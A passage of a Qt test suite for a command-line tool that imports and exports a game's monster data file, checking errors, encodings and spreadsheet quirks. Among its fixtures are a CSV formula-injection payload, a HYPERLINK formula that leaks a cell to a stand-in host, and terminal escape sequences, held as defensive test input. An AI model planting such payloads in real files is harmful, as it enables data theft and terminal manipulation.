        const QByteArray other = StockWith([](QByteArray& b) { PutInt(b, At(2, GoldAt), 99); });

        // Standard output that fails is named, whatever the command.
        for (const char* command : {"check", "show 1", "export", "diff vmobs.dat b.dat", "--help", "--version"})
            QTest::newRow(qPrintable(QStringLiteral("full disk: ") + command))
                << QStringLiteral("full $V ") + command << QByteArray() << Files{{"vmobs.dat", stock}, {"b.dat", other}}
                << 2 << "vmobs: standard output: I/O error 28 (No space left on device)" << QByteArray()
                << Files{{"vmobs.dat", stock}, {"b.dat", other}};
        QTest::newRow("full disk: the import's summary") << "full $V import rows.csv" << QByteArray()
            << Files{{"vmobs.dat", stock}, {"rows.csv", rows}} << 2 << "vmobs: standard output: I/O error 28" << QByteArray()
            << Files{{"vmobs.dat", gold5}, {"rows.csv", rows}};
        for (const char* option : {"--help", "--version"})
            QTest::newRow(qPrintable(QStringLiteral("full disk: monedit ") + option))
                << QStringLiteral("full $M ") + option << QByteArray() << Files{} << 2
                << "monedit: standard output: I/O error 28 (No space left on device)" << QByteArray() << Files{};
        QTest::newRow("closed pipe, SIGPIPE ignored") << "trap '' PIPE; unwanted $V show 1" << QByteArray() << justStock
            << 2 << "vmobs: standard output: I/O error 32 (Broken pipe)" << QByteArray() << justStock;
        QTest::newRow("closed pipe: ended by SIGPIPE, silently") << "unwanted $V export" << QByteArray() << justStock
            << 128 + SIGPIPE << QString() << QByteArray() << justStock;

        // Input in the forms people have.
        const QByteArray hp4242 = StockWith([](QByteArray& b) { PutInt(b, At(50, HitAt), 4242); });
        QTest::newRow("JSON on standard input") << "$V import -" << QByteArray(" \n[{\"number\": 50, \"hit_points\": 4242}]")
            << justStock << 0 << QString() << QByteArray("vmobs.dat: 1 field of 1 monster changed") << Files{{"vmobs.dat", hp4242}};
        QTest::newRow("JSON export through a pipe and back")
            << "$V export --format json | sed 's/\"number\": 50, \"level\": 5, \"name\": \"\\([^\"]*\\)\", \"hit_points\": [0-9]*/\"number\": 50, \"level\": 5, \"name\": \"\\1\", \"hit_points\": 4242/' | $V import -"
            << QByteArray() << justStock << 0 << QString() << QByteArray("1 field of 1 monster changed") << Files{{"vmobs.dat", hp4242}};
        const QByteArray sheet = Fixture("spreadsheet-1252.csv");
        const QByteArray fromSheet = StockWith([](QByteArray& b) {
            PutText(b, At(12, NameAt), "Grey W\xF6lf \x80");
            PutInt(b, At(12, GoldAt), 777);
            PutText(b, At(12, DeathAt), "");
            PutText(b, At(13, NameAt), "Tomb Bat");
            PutInt(b, At(13, GoldAt), 12);
            PutText(b, At(13, DeathAt), "The bat falls; it is \x93" "done\x94.");
        });
        QTest::newRow("spreadsheet CSV, Windows-1252 not said") << "$V import sheet.csv" << QByteArray()
            << Files{{"vmobs.dat", stock}, {"sheet.csv", sheet}} << 1
            << "vmobs: sheet.csv: line 2: record 12, name: the text is not valid UTF-8 (for a file in Windows-1252, as some spreadsheets write it, give --encoding windows-1252)\n"
               "vmobs: sheet.csv: line 3: record 13, death: the text is not valid UTF-8"
            << QByteArray() << Files{{"vmobs.dat", stock}, {"sheet.csv", sheet}};
        // A UTF-8 byte order mark says UTF-8, whatever --encoding says.
        QTest::newRow("spreadsheet CSV: a UTF-8 BOM, yet Windows-1252 said") << "$V import --encoding windows-1252 sheet.csv"
            << QByteArray() << Files{{"vmobs.dat", stock}, {"sheet.csv", sheet}} << 1
            << "vmobs: sheet.csv: line 1: the input begins with a UTF-8 byte order mark, so it is UTF-8, not Windows-1252 "
               "(leave out --encoding windows-1252)\nvmobs: nothing written: vmobs.dat is as it was\n"
            << QByteArray() << Files{{"vmobs.dat", stock}, {"sheet.csv", sheet}};
        const QByteArray sheet1252 = sheet.mid(3);
        QTest::newRow("spreadsheet CSV: CRLF, semicolons, all quoted, Windows-1252, Number")
            << "$V import --encoding windows-1252 sheet.csv" << QByteArray() << Files{{"vmobs.dat", stock}, {"sheet.csv", sheet1252}}
            << 0 << "vmobs: warning: sheet.csv: line 2: record 12, death: \"The grey wolf howls its last into the wind.\" becomes empty\n"
            << QByteArray("vmobs.dat: 6 fields of 2 monsters changed")
            << Files{{"vmobs.dat", fromSheet}, {"sheet.csv", sheet1252}};
        QTest::newRow("spreadsheet CSV, dry run") << "$V import --dry-run --encoding=windows-1252 sheet.csv" << QByteArray()
            << Files{{"vmobs.dat", stock}, {"sheet.csv", sheet1252}} << 0 << "vmobs: warning: sheet.csv: line 2: record 12, death: "
            << QByteArray("record 13, gold: 80 -> 12\nrecord 13, death: \"The goblin scout")
            << Files{{"vmobs.dat", stock}, {"sheet.csv", sheet1252}};
        QTest::newRow("tab-separated") << "$V import -" << QByteArray("NUMBER\tGold\n1\t5\n") << justStock << 0 << QString()
            << QByteArray("1 field of 1 monster changed") << Files{{"vmobs.dat", gold5}};
        QTest::newRow("separator given") << "$V import --separator semicolon -" << QByteArray("number,gold\n1,5\n")
            << justStock << 1 << "vmobs: standard input: line 1: unknown column \"number,gold\"" << QByteArray() << justStock;
        QTest::newRow("every problem of a row") << "$V import -" << QByteArray("number,gold,strength,name\n1,x,,\xFF\n")
            << justStock << 1
            << "vmobs: standard input: line 2: record 1, gold: \"x\" is not a decimal integer\n"
               "vmobs: standard input: line 2: record 1, strength: \"\" is not a decimal integer\n"
               "vmobs: standard input: line 2: record 1, name: the text is not valid UTF-8"
            << QByteArray() << justStock;
        QTest::newRow("200,000 bad rows") << "seq 200000 | sed 's/$/,x/' | (echo number,gold; cat) | $V import - 2>&1 >/dev/null | tail -n 2 >&2; exit ${PIPESTATUS[3]}"
            << QByteArray() << justStock << 1
            << "vmobs: standard input: 199900 more problems not shown\nvmobs: nothing written: vmobs.dat is as it was\n"
            << QByteArray() << justStock;
        QTest::newRow("JSON: 2^53 + 1 read exactly") << "$V import -" << QByteArray("[{\"number\": 1, \"gold\": 9007199254740993}]")
            << justStock << 1 << "vmobs: standard input: line 1: record 1, gold: 9007199254740993 lies outside the signed 32-bit range"
            << QByteArray() << justStock;
        QTest::newRow("JSON: beyond 64 bits") << "$V import -" << QByteArray("[{\"number\": 1, \"gold\": 99999999999999999999}]")
            << justStock << 1 << "vmobs: standard input: line 1: record 1, gold: 99999999999999999999 lies outside the signed 32-bit range"
            << QByteArray() << justStock;
        QTest::newRow("JSON: a lone surrogate") << "$V import -" << QByteArray("[\n{\"number\": 1, \"name\": \"\\ud800\"}]")
            << justStock << 1 << "vmobs: standard input: line 2: malformed JSON at column 30: syntax error while parsing value - invalid string: surrogate"
            << QByteArray() << justStock;
        QTest::newRow("JSON: a raw control byte") << "$V import -" << QByteArray("[{\"number\": 1, \"name\": \"a\x01\"}]")
            << justStock << 1 << "vmobs: standard input: line 1: malformed JSON at column 26: syntax error while parsing value - invalid string: control character U+0001"
            << QByteArray() << justStock;
        QTest::newRow("JSON: a key twice, in other case") << "$V import -" << QByteArray("[{\"number\": 1, \"gold\": 1, \"Gold\": 2}]")
            << justStock << 1 << "vmobs: standard input: line 1: gold: the key is given twice in one object" << QByteArray() << justStock;

        // Files as the shell gives them.
        QTest::newRow("diff with a process substitution") << "$V diff vmobs.dat <(cat b.dat)" << QByteArray()
            << Files{{"vmobs.dat", stock}, {"b.dat", other}} << 1 << QString() << QByteArray("record 2, gold: 14 -> 99\n")
            << Files{{"vmobs.dat", stock}, {"b.dat", other}};
        QTest::newRow("-f with a process substitution") << "$V -f <(cat b.dat) show 2" << QByteArray()
            << Files{{"b.dat", other}} << 0 << QString() << QByteArray("  Gold:         99\n") << Files{{"b.dat", other}};
        QTest::newRow("-f - reads standard input") << "cat b.dat | $V -f - export" << QByteArray() << Files{{"b.dat", other}}
            << 0 << QString() << QByteArray("2,1,Cellar Spider,4,2,Sticky Fangs,4,99,") << Files{{"b.dat", other}};
        QTest::newRow("--output - is standard output") << "$V export --output - --format json" << QByteArray() << justStock
            << 0 << QString() << QByteArray("[\n  {\"number\": 1, ") << justStock;
        QTest::newRow("a FIFO as the import's target") << "mkfifo fifo; $V -f fifo import -; s=$?; rm fifo; exit $s" << rows
            << Files{} << 2 << "vmobs: fifo: File access denied" << QByteArray() << Files{};
        QTest::newRow("-f naming a missing file") << "$V -f nowhere.dat export" << QByteArray() << Files{} << 2
            << "vmobs: nowhere.dat: File not found" << QByteArray() << Files{};
        QTest::newRow("the default file missing: the stock set") << "$V show 1" << QByteArray() << Files{} << 0
            << "vmobs: vmobs.dat does not exist; showing the stock monster set" << QByteArray("Sewer Rat") << Files{};
        QTest::newRow("a socket as vmobs.dat")
            << "python3 -c 'import socket; socket.socket(socket.AF_UNIX).bind(\"vmobs.dat\")'; $V check; s=$?; rm vmobs.dat; exit $s"
            << QByteArray() << Files{} << 2 << "vmobs: vmobs.dat: File access denied" << QByteArray() << Files{};

        // Damaged files are not passed on quietly.
        for (int size : {0, 1031}) {
            const Files damaged{{"vmobs.dat", stock.left(size)}};
            QTest::newRow(qPrintable(QStringLiteral("export of %1 bytes").arg(size))) << "$V export" << QByteArray() << damaged << 1
                << QStringLiteral("vmobs: warning: vmobs.dat: %1 bytes where a monster file has 31309 (131 records of 239 bytes); %2")
                       .arg(size).arg(size ? "record 5 is cut short and records 6 to 131 are not in the file" : "records 1 to 131 are not in the file")
                << QByteArray() << damaged;
            QTest::newRow(qPrintable(QStringLiteral("export --force of %1 bytes").arg(size))) << "$V export --force" << QByteArray()
                << damaged << 0 << "vmobs: warning: vmobs.dat: " << QByteArray("131,12,,0,0,,0,0,\r\n") << damaged;
            QTest::newRow(qPrintable(QStringLiteral("show of %1 bytes").arg(size))) << "$V show 131" << QByteArray() << damaged << 0
                << "vmobs: warning: vmobs.dat: " << QByteArray("Monster 131 of 131") << damaged;
        }

        // Import writes only into a monster file.
        const QByteArray table = StockExport();
        QTest::newRow("import into its own input") << "$V -f monsters.csv import monsters.csv" << QByteArray()
            << Files{{"monsters.csv", table}} << 2 << "vmobs: monsters.csv: this is the input file itself; nothing written"
            << QByteArray() << Files{{"monsters.csv", table}};
        QTest::newRow("import into a text file") << "$V -f notes.txt import one.csv" << QByteArray()
            << Files{{"notes.txt", "remember\n"}, {"one.csv", rows}} << 2
            << "vmobs: notes.txt: 9 bytes, not the 31309 of a monster file; nothing written (--force writes it all the same)"
            << QByteArray() << Files{{"notes.txt", "remember\n"}, {"one.csv", rows}};
        QTest::newRow("import into a mistyped name") << "$V -f vmobs.dta import s.csv" << QByteArray()
            << Files{{"vmobs.dat", stock}, {"s.csv", rows}} << 2 << "vmobs: vmobs.dta: File not found" << QByteArray()
            << Files{{"vmobs.dat", stock}, {"s.csv", rows}};
        QTest::newRow("import --create into a missing file") << "$V -f new.dat import --create s.csv" << QByteArray()
            << Files{{"s.csv", rows}} << 0 << QString() << QByteArray("new.dat: written from the stock monster set, 1 field of 1 monster changed")
            << Files{{"new.dat", gold5}, {"s.csv", rows}};
        // A dangling link is no missing file: writing would make its target.
        for (const char* create : {"", " --create"})
            QTest::newRow(qPrintable(QStringLiteral("import%1 through a dangling link").arg(create)))
                << QStringLiteral("ln -s target.dat vmobs.dat; $V import%1 s.csv; status=$?; rm vmobs.dat; exit $status").arg(create)
                << QByteArray() << Files{{"s.csv", rows}} << 2 << "vmobs: vmobs.dat: File access denied" << QByteArray()
                << Files{{"s.csv", rows}};
        for (int size : {0, 1031, 31310}) {
            const QByteArray odd = size <= FileSize ? stock.left(size) : stock + QByteArray(size - FileSize, '\0');
            QTest::newRow(qPrintable(QStringLiteral("import into %1 bytes").arg(size))) << "$V import s.csv" << QByteArray()
                << Files{{"vmobs.dat", odd}, {"s.csv", rows}} << 2
                << QStringLiteral("vmobs: vmobs.dat: %1 bytes, not the 31309 of a monster file; nothing written").arg(size)
                << QByteArray() << Files{{"vmobs.dat", odd}, {"s.csv", rows}};
        }
        QTest::newRow("import --force into 1031 bytes") << "$V import --force s.csv" << QByteArray()
            << Files{{"vmobs.dat", stock.left(1031)}, {"s.csv", rows}} << 0 << QString() << QByteArray("1 field of 1 monster changed")
            << Files{{"vmobs.dat", [&] { QByteArray b(FileSize, '\0'); b.replace(0, 1031, stock.left(1031)); PutInt(b, At(1, GoldAt), 5); return b; }()},
                     {"s.csv", rows}};

        // What spreadsheets and pandas do to texts is said, and --strict refuses it.
        const QByteArray missingNames = StockWith([](QByteArray& b) {
            PutText(b, At(1, NameAt), "NA");
            PutText(b, At(2, NameAt), "null");
            PutText(b, At(3, NameAt), "#N/A");
            PutText(b, At(4, NameAt), "nan");
        });
        QByteArray emptied = missingNames;  // the old names stay in the slack, as the editor leaves them
        for (int n = 1; n <= 4; ++n)
            emptied[At(n, NameAt)] = 0;
        const QByteArray pandas = Fixture("pandas-defaults.csv");
        const QString pandasWarnings =
            "vmobs: warning: pandas.csv: line 2: record 1, name: \"NA\" becomes empty (pandas reads it as a missing value and writes it back empty, unless read with keep_default_na=False)\n"
            "vmobs: warning: pandas.csv: line 3: record 2, name: \"null\" becomes empty (pandas";
        QTest::newRow("pandas defaults: emptied names warned of") << "$V import pandas.csv" << QByteArray()
            << Files{{"vmobs.dat", missingNames}, {"pandas.csv", pandas}} << 0 << pandasWarnings
            << QByteArray("vmobs.dat: 4 fields of 4 monsters changed") << Files{{"vmobs.dat", emptied}, {"pandas.csv", pandas}};
        QTest::newRow("pandas defaults, dry run: the same warnings") << "$V import --dry-run pandas.csv" << QByteArray()
            << Files{{"vmobs.dat", missingNames}, {"pandas.csv", pandas}} << 0 << pandasWarnings
            << QByteArray("record 4, name: \"nan\" -> \"\"\nvmobs.dat: dry run: 4 fields of 4 monsters would change")
            << Files{{"vmobs.dat", missingNames}, {"pandas.csv", pandas}};
        QTest::newRow("pandas defaults, --strict: refused") << "$V import --strict pandas.csv 2>&1 | tail -n 2 >&2; exit ${PIPESTATUS[0]}"
            << QByteArray() << Files{{"vmobs.dat", missingNames}, {"pandas.csv", pandas}} << 1
            << "vmobs: pandas.csv: line 5: record 4, name: \"nan\" becomes empty (pandas reads it as a missing value and writes it back empty, unless read with keep_default_na=False)\n"
               "vmobs: nothing written: vmobs.dat is as it was\n"
            << QByteArray() << Files{{"vmobs.dat", missingNames}, {"pandas.csv", pandas}};
        const QByteArray numberLike = StockWith([](QByteArray& b) {
            PutText(b, At(1, NameAt), "007");
            PutText(b, At(2, NameAt), "1e5");
            PutText(b, At(3, NameAt), "1/2");
            PutText(b, At(4, NameAt), "12%");
            PutText(b, At(5, NameAt), "1234567890123456789");
        });
        const QByteArray calcRows = "number,name\n1,7\n2,100000\n3,01/02/27\n4,0.12\n5,1.23456789012346E+018\n6,Road Bandit\n";
        QByteArray calcApplied = numberLike;  // the old texts stay in the slack
        [](QByteArray& b) {
            PutText(b, At(1, NameAt), "7");
            PutText(b, At(2, NameAt), "100000");
            PutText(b, At(3, NameAt), "01/02/27");
            PutText(b, At(4, NameAt), "0.12");
            PutText(b, At(5, NameAt), "1.23456789012346E+018");
        }(calcApplied);
        QTest::newRow("spreadsheet changes warned of") << "$V import calc.csv" << QByteArray()
            << Files{{"vmobs.dat", numberLike}, {"calc.csv", calcRows}} << 0
            << "vmobs: warning: calc.csv: line 2: record 1, name: \"007\" -> \"7\": a leading zero lost, as a spreadsheet does (keep the text columns as text)\n"
               "vmobs: warning: calc.csv: line 3: record 2, name: \"1e5\" -> \"100000\": a number re-formatted, as a spreadsheet does (keep the text columns as text)\n"
               "vmobs: warning: calc.csv: line 4: record 3, name: \"1/2\" -> \"01/02/27\": a date made of it, as a spreadsheet does (keep the text columns as text)\n"
               "vmobs: warning: calc.csv: line 5: record 4, name: \"12%\" -> \"0.12\": a percentage made a number, as a spreadsheet does (keep the text columns as text)\n"
               "vmobs: warning: calc.csv: line 6: record 5, name: \"1234567890123456789\" -> \"1.23456789012346E+018\": a number re-formatted,"
            << QByteArray("5 fields of 5 monsters changed") << Files{{"vmobs.dat", calcApplied}, {"calc.csv", calcRows}};
        QTest::newRow("spreadsheet changes, --strict") << "$V import --strict calc.csv" << QByteArray()
            << Files{{"vmobs.dat", numberLike}, {"calc.csv", calcRows}} << 1
            << "vmobs: calc.csv: line 2: record 1, name: \"007\" -> \"7\": a leading zero lost" << QByteArray()
            << Files{{"vmobs.dat", numberLike}, {"calc.csv", calcRows}};
        const QByteArray emptyName = StockWith([](QByteArray& b) { PutText(b, At(9, NameAt), ""); });
        QTest::newRow("check --strict: an empty name") << "$V check --strict" << QByteArray() << Files{{"vmobs.dat", emptyName}}
            << 1 << QString() << QByteArray("vmobs.dat: record 9, name: warning: the name is empty\nvmobs.dat: 0 errors, 1 warning\n")
            << Files{{"vmobs.dat", emptyName}};

        // Texts that a spreadsheet would run as formulas: written with a '
        // before them, and read back exactly.
        const QByteArray formulas = StockWith([](QByteArray& b) {
            PutText(b, At(1, NameAt), "=HYPERLINK(\"http://x/?x=\"&A1,\"Click\")");
            PutText(b, At(2, NameAt), "+1");
            PutText(b, At(3, NameAt), "-2");
            PutText(b, At(4, NameAt), "@SUM(A1)");
            PutText(b, At(5, NameAt), "'quoted");
            PutText(b, At(6, WeaponAt), "a=b");
        });
        QTest::newRow("formulas exported with a '") << "$V export | head -n 7" << QByteArray() << Files{{"vmobs.dat", formulas}}
            << 0 << QString()
            << QByteArray("1,1,\"'=HYPERLINK(\"\"http://x/?x=\"\"&A1,\"\"Click\"\")\",9,2,Yellow Teeth,6,56,The sewer rat squeals once and lies still.\r\n"
                          "2,1,'+1,4,2,Sticky Fangs,4,14,The cellar spider curls up its legs and dies.\r\n"
                          "3,1,'-2,3,1,Slimy Tongue,3,7,The mud toad bursts with a wet croak.\r\n"
                          "4,1,'@SUM(A1),4,2,Bent Knife,3,42,The pickpocket drops your own purse as he falls.\r\n"
                          "5,1,''quoted,4,3,Flea-bitten Jaws,5,44,The mangy cur yelps and crawls off to die.\r\n"
                          "6,1,Road Bandit,12,8,a=b,12,228,")
            << Files{{"vmobs.dat", formulas}};
        QTest::newRow("formulas: export and import back") << "$V export -o t.csv && $V import t.csv && rm t.csv" << QByteArray()
            << Files{{"vmobs.dat", formulas}} << 0 << QString() << QByteArray("vmobs.dat: nothing to change")
            << Files{{"vmobs.dat", formulas}};
        QTest::newRow("formulas: --raw both ways") << "$V export --raw -o t.csv && grep -c \"^2,1,+1,\" t.csv && $V import --raw t.csv && rm t.csv"
            << QByteArray() << Files{{"vmobs.dat", formulas}} << 0 << QString() << QByteArray("1\nvmobs.dat: nothing to change")
            << Files{{"vmobs.dat", formulas}};
        QTest::newRow("formulas named by check") << "$V check" << QByteArray() << Files{{"vmobs.dat", formulas}} << 0 << QString()
            << QByteArray("vmobs.dat: record 1, name: warning: the text begins with \"=\", which a spreadsheet takes for the start of a formula (export writes it with a ' before it)\n"
                          "vmobs.dat: record 2, name: warning: the text begins with \"+\"")
            << Files{{"vmobs.dat", formulas}};
        const QByteArray quotedName = StockWith([](QByteArray& b) { PutText(b, At(1, NameAt), "Rat"); });
        QTest::newRow("a leading ' is the text marker on import, said when export would not have written it")
            << "$V import -" << QByteArray("number,name\n1,'Rat\n") << justStock << 0
            << "vmobs: warning: standard input: line 2: record 1, name: the ' before \"Rat\" is read as the spreadsheet escape of export and left out (a text that begins with ' is written with two; --raw reads cells as they are)\n"
            << QByteArray("1 field of 1 monster changed") << Files{{"vmobs.dat", quotedName}};

        // Control characters: refused on import, warned of and escaped on the way out.
        const QByteArray escaped = StockWith([](QByteArray& b) { PutText(b, At(2, NameAt), "a\x1b]0;T\x07\x81\x8d\x7f"); });
        QTest::newRow("import of an escape: refused") << "$V import -" << QByteArray("number,name\n2,\"a\x1b[2Jb\"\n") << justStock
            << 1 << "vmobs: standard input: line 2: record 2, name: the control character 0x1B (ESC) at character 2; the game's texts are one line of printable characters (--force takes it all the same)\n"
            << QByteArray() << justStock;
        QTest::newRow("import of a bell from JSON: refused") << "$V import -" << QByteArray("[{\"number\": 2, \"weapon\": \"\\u0007\"}]")
            << justStock << 1 << "vmobs: standard input: line 1: record 2, weapon: the control character 0x07 (BEL) at character 1"
            << QByteArray() << justStock;
        QTest::newRow("import of control characters, --force") << "$V import --force --format json -"
            << QByteArray("[{\"number\": 2, \"name\": \"a\\u001b]0;T\\u0007\\u0081\\u008d\\u007f\"}]") << justStock << 0 << QString()
            << QByteArray("1 field of 1 monster changed") << Files{{"vmobs.dat", escaped}};
        const QString controlWarning = "vmobs: warning: vmobs.dat: control characters (which the game would send to its callers' terminals) in the texts of record 2; vmobs check lists them\n";
        QTest::newRow("export of control characters: refused") << "$V export" << QByteArray() << Files{{"vmobs.dat", escaped}}
            << 1 << controlWarning + "vmobs: nothing exported" << QByteArray() << Files{{"vmobs.dat", escaped}};
        QTest::newRow("export --force to JSON: C0, DEL and C1 escaped") << "$V export --force --format json" << QByteArray()
            << Files{{"vmobs.dat", escaped}} << 0 << controlWarning
            << QByteArray("\"name\": \"a\\u001b]0;T\\u0007\\u0081\\u008d\\u007f\"") << Files{{"vmobs.dat", escaped}};
        QTest::newRow("check names the control character") << "$V check" << QByteArray() << Files{{"vmobs.dat", escaped}} << 1
            << QString() << QByteArray("vmobs.dat: record 2, name: error: the control character 0x1B at character 2, which the game would send to its callers' terminals\n")
            << Files{{"vmobs.dat", escaped}};
        QTest::newRow("a file name with an escape and a line break") << "$V -f $'no\\e]0;TITLE\\a\\n.dat' check" << QByteArray()
            << Files{} << 2 << "vmobs: no\\x1b]0;TITLE\\x07\\x0a.dat: File not found\n" << QByteArray() << Files{};

        // Encodings: said by the byte order mark, never guessed wrong.
        const QByteArray gold7 = StockWith([](QByteArray& b) { PutInt(b, At(1, GoldAt), 7); });
        const QByteArray utf16le("\xFF\xFEn\0u\0m\0b\0e\0r\0\t\0g\0o\0l\0d\0\r\0\n\0" "1\0\t\0" "7\0\r\0\n\0", 2 + 2 * 17);
        QTest::newRow("UTF-16 with BOM (Excel's Unicode text)") << "$V import -" << utf16le << justStock << 0 << QString()
            << QByteArray("1 field of 1 monster changed") << Files{{"vmobs.dat", gold7}};
        const QByteArray utf16be("\xFE\xFF\0n\0u\0m\0b\0e\0r\0,\0g\0o\0l\0d\0\n\0" "1\0,\0" "7", 2 + 2 * 15);
        QTest::newRow("UTF-16 big-endian") << "$V import -" << utf16be << justStock << 0 << QString()
            << QByteArray("1 field of 1 monster changed") << Files{{"vmobs.dat", gold7}};
        QTest::newRow("UTF-16 with --encoding windows-1252") << "$V import --encoding windows-1252 -" << utf16le << justStock << 1
            << "vmobs: standard input: line 1: the input begins with the byte order mark of UTF-16 little-endian, so it is UTF-16, not Windows-1252 (leave out --encoding windows-1252)\n"
            << QByteArray() << justStock;
        QTest::newRow("UTF-16 cut short") << "$V import -" << utf16le.left(7) << justStock << 1
            << "vmobs: standard input: line 1: the input begins with the byte order mark of UTF-16 little-endian, but is not valid UTF-16\n"
            << QByteArray() << justStock;
        const QByteArray mojibake = StockWith([](QByteArray& b) { PutText(b, At(1, NameAt), "Caf\xC3\xA9"); });
        QTest::newRow("UTF-8 read as Windows-1252: warned of") << "$V import --encoding windows-1252 -"
            << QByteArray("number,name\n1,Caf\xC3\xA9\n") << justStock << 0
            << "vmobs: warning: standard input: line 2: record 1, name: the text reads as \"Caf\u00C3\u00A9\" in Windows-1252, but the file is valid UTF-8, where it would be \"Caf\u00E9\" (for a UTF-8 file, leave out --encoding windows-1252)\n"
            << QByteArray("1 field of 1 monster changed") << Files{{"vmobs.dat", mojibake}};

        // Tab files as Miller and pandas write them: a quote is a character.
        const QByteArray quoteName = StockWith([](QByteArray& b) { PutText(b, At(1, NameAt), "the \"Big\" one"); });
        const QByteArray tsv = "number\tname\n1\tthe \"Big\" one\n";
        QTest::newRow("TSV with a quote, --separator tab") << "$V import --separator tab -" << tsv << justStock << 0 << QString()
            << QByteArray("1 field of 1 monster changed") << Files{{"vmobs.dat", quoteName}};
        QTest::newRow("TSV with a quote, by its name") << "$V import m.tsv" << QByteArray() << Files{{"vmobs.dat", stock}, {"m.tsv", tsv}}
            << 0 << QString() << QByteArray("1 field of 1 monster changed") << Files{{"vmobs.dat", quoteName}, {"m.tsv", tsv}};
        QTest::newRow("TSV with a quote, told by its header") << "$V import -" << tsv << justStock << 1
            << "vmobs: standard input: line 2: malformed CSV: a quote inside a field that does not begin with one (a tab-separated file without CSV quoting, as Miller and pandas write one, reads with --separator tab or under a name ending in .tsv)\n"
            << QByteArray() << justStock;
        QTest::newRow("NDJSON: the jq -s hint") << "$V export --format json | jq -c '.[]' | $V import -" << QByteArray() << justStock << 1
            << "vmobs: standard input: line 1: the JSON is not an array of objects (for one object a line, as jq -c writes it, make one array of them first: jq -s . FILE)\n"
            << QByteArray() << justStock;
    }
    // Each command line with its input: its exit status, the start of what it
    // says on standard error, and every file of the directory afterwards, byte
    // for byte.
    void cases()
    {
        QFETCH(QString, command);
        QFETCH(QByteArray, input);
        QFETCH(Files, before);
        QFETCH(int, exitCode);
        QFETCH(QString, message);
        QFETCH(QByteArray, output);
        QFETCH(Files, after);
        Game game;
        for (auto file = before.begin(); file != before.end(); ++file)
            game.Write(file.value(), file.key());
        QTemporaryDir scratch;
        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
        environment.insert("V", Vmobs);
        environment.insert("M", Monedit);
        environment.insert("FULL", scratch.path());
        const Outcome result = game.RunProgram("bash", {"-c", CasePrelude + command}, input, environment);
        QVERIFY2(QString::fromUtf8(result.err).startsWith(message), result.err.constData());
        if (message.isEmpty())
            QVERIFY2(result.err.isEmpty(), result.err.constData());
        QVERIFY2(result.out.contains(output), result.out.left(2000).constData());
        QCOMPARE(result.exitCode, exitCode);
        QCOMPARE(game.Entries(), QStringList(after.keys()));
        for (auto file = after.begin(); file != after.end(); ++file)
            QVERIFY2(game.Read(file.key()) == file.value(), qPrintable(file.key()));
    }

    // The system's words stand after the error number, before what became of
    // the file.
    void damagedFileMessage()
    {
        // Calls Explained directly, without a process. The text given with the exception comes
        // last, after the number and the system's words for it. The second check shows that a
        // missing file gets its plain words without any number.
        const EInOutError error(EIO, "; vmobs.dat could not be put back as it was and may be damaged");
        QCOMPARE(QString::fromStdString(Explained(error)),
                 QStringLiteral("I/O error 5 (Input/output error); vmobs.dat could not be put back as it was and may be damaged"));
        QCOMPARE(QString::fromStdString(Explained(EInOutError(ENOENT))), QStringLiteral("File not found"));
    }

    void helpAndVersion()
    {
        Game game;
        const Outcome help = game.Run({"--help"});
        QCOMPARE(help.exitCode, 0);
        for (const char* part : {"export", "import", "check", "diff", "show", "--file", "Exit status:", "  2  a usage error"})
            QVERIFY2(help.out.contains(part), part);
        const Outcome version = game.Run({"--version"});
        QCOMPARE(version.exitCode, 0);
        // The version macro is joined to the other literals by the compiler, so it has to be a
        // string literal too. The output is compared in full, line end included.
        QCOMPARE(version.out, QByteArray("vmobs " MONEDIT_VERSION "\n"));
    }

    // Far more than any table (a device, a wrong file) is refused without
    // being read to its end. The file is sparse, so it costs no disk.
    void importHugeFile()
    {
        // The big file lies outside the game directory, so the check at the end can demand an
        // empty one: the refused import has not created vmobs.dat.
        QTemporaryDir elsewhere;
        const QString huge = elsewhere.filePath("huge.csv");
        QFile file(huge);
        // resize sets the length to 17 MiB without writing any data.
        QVERIFY(file.open(QIODevice::WriteOnly) && file.resize(17 * 1024 * 1024));
        file.close();
        Game game;
        const Outcome result = game.Run({"import", huge});
        QCOMPARE(result.exitCode, 2);
        QVERIFY2(result.err.contains("huge.csv: I/O error 27 (File too large)"), result.err);
        QVERIFY(game.Entries().isEmpty());
    }

    // Standard output that takes nothing (here a file under a size limit of
    // nothing) is an error, not a success.
    void exportToStandardOutputThatTakesNothing()
    {
        Game game;
        QTemporaryDir elsewhere;
        QProcess process;
        process.setWorkingDirectory(game.Dir());
        process.setStandardOutputFile(elsewhere.filePath("table.csv"));
        // The modifier runs in the child between fork and exec, so the limit holds for vmobs and
        // not for the test itself. A write beyond it also raises SIGXFSZ, which ends a process by
        // default; exit code 2 and error 27 can be seen only if vmobs outlives that signal.
        process.setChildProcessModifier([] {
            const rlimit nothing{0, 0};
            ::setrlimit(RLIMIT_FSIZE, &nothing);
        });
        process.start(Vmobs, {"export"});
        QVERIFY(process.waitForFinished());
        QCOMPARE(process.exitCode(), 2);
        QVERIFY2(process.readAllStandardError().contains("standard output: I/O error 27"), "no error");
    }

    // Each row gives the full list of lines expected on standard output, in order, and the exit
    // code. The stock set must pass even with --strict, so it has no warnings either.
    void check_data()
    {
        QTest::addColumn<QByteArray>("file");
        QTest::addColumn<QStringList>("arguments");
        QTest::addColumn<int>("exitCode");
        QTest::addColumn<QStringList>("lines");
        QTest::newRow("stock set") << StockFile() << QStringList{"check"} << 0 << QStringList{"vmobs.dat: no problems found"};
        QTest::newRow("stock set, strict") << StockFile() << QStringList{"check", "--strict"} << 0 << QStringList{"vmobs.dat: no problems found"};

        QByteArray damaged = StockFile();
        // From here on every change causes one finding in a record of its own, so each line below
        // can be traced to one statement. In the weapon text just the code `x is reported; `1 is a
        // known colour.
        damaged[At(2, NameAt)] = char(75);
        PutInt(damaged, At(3, GoldAt), 2147483647);
        PutInt(damaged, At(4, StrengthAt), -1);
        PutText(damaged, At(5, WeaponAt), "a`xb`1c");
        PutText(damaged, At(6, DeathAt), "the end`");
        PutInt(damaged, At(7, HitAt), 999999);
        // Record 131 starts at byte 31070, so 139 of its bytes remain: all its numbers and the
        // length byte of its death text. The cut counts as one error, which makes three with the
        // name and the gold.
        damaged.chop(100);
        QTest::newRow("damaged") << damaged << QStringList{"check"} << 1
                                 << QStringList{"vmobs.dat: error: 31209 bytes where a monster file has 31309 (131 records of 239 bytes); record 131 is cut short",
                                                "vmobs.dat: record 2, name: error: the length byte 75 is above the capacity of 60",
                                                "vmobs.dat: record 3, gold: error: 2147483647 is above 2147483646, the most the editor keeps",
                                                "vmobs.dat: record 4, strength: warning: -1 is negative",
